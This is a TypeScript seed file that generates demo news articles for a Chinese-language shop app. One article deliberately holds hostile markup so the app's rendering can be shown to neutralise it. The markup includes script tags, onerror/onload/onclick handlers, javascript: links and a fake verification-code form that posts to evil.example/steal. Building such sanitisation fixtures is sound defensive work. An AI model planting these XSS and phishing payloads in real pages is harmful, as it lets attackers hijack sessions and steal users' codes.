import type { NewsCategory } from '../../src/api/types/news'

/**
 * The demo shop's news: ten categories (more than the strip shows at once), each with its
 * articles. The first three fill several pages; every category has pinned articles and
 * rows with no, one and three pictures. One notice carries hostile markup, which the app
 * must show harmlessly.
 */

export interface NewsSeed {
  id: number
  category_id: number
  name: string
  author: string
  /** minutes before the demo's start */
  ago: number
  pinned: boolean
  pictures: string[]
  content: string
  browse: number
  praise: number
}

export const NEWS_CATEGORIES: NewsCategory[] = [
  { id: 1, name: '公司动态' },
  { id: 2, name: '行业资讯' },
  { id: 3, name: '新品发布' },
  { id: 4, name: '优惠活动' },
  { id: 5, name: '生活百科' },
  { id: 6, name: '数码科技' },
  { id: 7, name: '美食天地' },
  { id: 8, name: '健康养生' },
  { id: 9, name: '家居好物' },
  { id: 10, name: '旅行出游' },
]

/** The article whose markup tries every trick a server text could hold. */
export const HOSTILE_NEWS_ID = 1

const HOSTILE_CONTENT = [
  '<p>近期有不法分子冒充平台客服，以“订单异常”“退款理赔”为由诱导用户转账。请牢记：平台客服不会索要验证码，也不会要求您向个人账户付款。</p>',
  '<script>window.__newsHacked = true; alert("hacked")</script>',
  '<img src="x" onerror="window.__newsHacked = true">',
  '<p onclick="window.__newsHacked = true" style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 99999; background: red">如遇可疑来电，请立即挂断并通过 App 内“反馈意见”告诉我们。</p>',
  '<a href="javascript:window.__newsHacked=true">点此领取退款</a>',
  '<iframe src="javascript:parent.__newsHacked=true"></iframe>',
  '<svg onload="window.__newsHacked = true"><circle r="10"></circle></svg>',
  '<form action="https://evil.example/steal"><input name="code" placeholder="请输入验证码"><button>提交</button></form>',
  '<style>body { display: none }</style>',
  '<p><strong>安全提醒：</strong>官方客服热线 400-820-6688，其他号码均非官方。</p>',
].join('')

const TITLES: Record<number, string[]> = {
  1: [
    'Velmora 优选商城五周年，感谢一路相伴',
    '关于春节期间物流配送安排的公告',
    '平台服务升级：售后申请最快 1 小时处理',
    '我们的新仓库在华东正式启用',
    '会员积分规则调整说明',
    '客服中心延长服务时间至晚上 22:00',
    '“放心购”质量抽检第一季度报告',
    '新增支付宝余额支付方式',
    '关于部分地区暂停配送的说明',
    '年度优秀商家评选结果公布',
    '平台隐私政策更新说明',
    '夏季高温期间生鲜包装升级',
    '用户反馈月报：您的建议我们都听到了',
    '订单发票开具流程优化',
    '商城 App 新版本上线，浏览更流畅',
    '关于防范虚假中奖信息的提醒',
    '618 期间客服排队时长说明',
    '绿色包装计划：减少一半塑料胶带',
    '偏远地区包邮范围扩大',
    '商家入驻审核标准更新',
    '周年庆晚会精彩回顾',
    '签到功能改版上线',
    '评价体系升级：晒图评价更易被看到',
    '感谢信：来自一位老用户的故事',
    '关于账号安全的温馨提示',
  ],
  2: [
    '今年一季度网购用户规模持续增长',
    '即时零售成为社区消费新趋势',
    '直播电商迈入规范发展阶段',
    '快递业务量同比增长两成',
    '跨境电商进口新政解读',
    '生鲜冷链物流标准发布',
    '消费者更青睐国货品牌',
    '以旧换新带动家电消费回暖',
    '二手闲置交易市场观察',
    '农产品电商助力乡村振兴',
    '绿色消费成为年轻人新选择',
    '县域市场网购潜力分析',
    '智能家居渗透率进一步提升',
    '预制菜市场规模突破新高',
    '新能源汽车配件线上销量走高',
    '宠物消费持续升温',
    '户外运动装备销量翻倍',
    '银发族网购习惯调查',
    '电商平台售后服务满意度报告',
    '包装回收利用试点扩大',
    '夜间经济带动线上订餐',
    '国潮文创产品受追捧',
  ],
  3: [
    '轻薄折叠屏手机首发，限量预约中',
    '降噪真无线耳机第三代上市',
    '智能手表新增血氧与睡眠监测',
    '全自动咖啡机新品到店',
    '儿童护眼台灯全新升级',
    '扫拖一体机器人开启预售',
    '高速充电宝 20000mAh 新色',
    '便携投影仪家庭影院款',
    '空气炸锅大容量版发布',
    '人体工学椅新品体验',
    '机械键盘静音轴上架',
    '运动跑鞋缓震科技升级',
    '保温杯 316 不锈钢新款',
    '电动牙刷声波款登场',
  ],
}

const GENERIC = ['本周精选', '编辑推荐', '热门话题', '实用指南', '新鲜速递', '一周看点']

function titlesOf(category: NewsCategory): string[] {
  const own = TITLES[Number(category.id)]
  if (own) return own
  return GENERIC.map((g) => `${category.name}·${g}`)
}

const AUTHORS = ['Velmora 官方', '小满编辑部', '市场部', '客服中心', '数码组', '生活频道']

function contentOf(title: string, pictures: string[]): string {
  const pics = pictures.map((p) => `<p style="text-align: center"><img src="${p}" alt="" data-flag="1" style="width: 100%; border-radius: 8px"></p>`).join('')
  return [
    `<p style="text-indent: 2em; line-height: 1.8">${title}。以下是本期的详细内容，感谢您一直以来对 Velmora 优选商城的关注与支持。</p>`,
    pics,
    '<h4 style="margin: 16px 0 8px">一、背景</h4>',
    '<p style="text-indent: 2em; line-height: 1.8">为了给您带来更好的购物体验，我们持续倾听用户的声音，对服务流程和商品品质进行了全面梳理。</p>',
    '<h4 style="margin: 16px 0 8px">二、具体安排</h4>',
    '<ul><li>活动时间以页面公示为准；</li><li>如有疑问，可通过“反馈意见”联系我们；</li><li>最终解释权归 Velmora 优选商城所有。</li></ul>',
    '<p style="color: #999; font-size: 12px">本文由 Velmora 优选商城发布，转载请注明出处。</p>',
  ].join('')
}

/** The articles, newest first within each category, pinned ones apart. */
export function newsSeeds(): NewsSeed[] {
  const out: NewsSeed[] = []
  let id = 1
  for (const c of NEWS_CATEGORIES) {
    const titles = titlesOf(c)
    titles.forEach((title, i) => {
      const shape = i % 3
      const picture = (n: number) => `/demo/news/${((id + n) % 12) + 1}.svg`
      const pictures = shape === 0 ? [] : shape === 1 ? [picture(0)] : [picture(0), picture(1), picture(2)]
      const hostile = id === HOSTILE_NEWS_ID
      out.push({
        id,
        category_id: Number(c.id),
        name: hostile ? '关于防范冒充客服诈骗的重要提醒' : title,
        author: AUTHORS[(id + i) % AUTHORS.length],
        ago: (i + 1) * 170 + Number(c.id) * 13,
        pinned: i < (Number(c.id) <= 3 ? 3 : 2),
        pictures,
        content: hostile ? HOSTILE_CONTENT : contentOf(title, pictures),
        browse: 120 + ((id * 37) % 900),
        praise: (id * 7) % 40,
      })
      id++
    })
  }
  return out
}
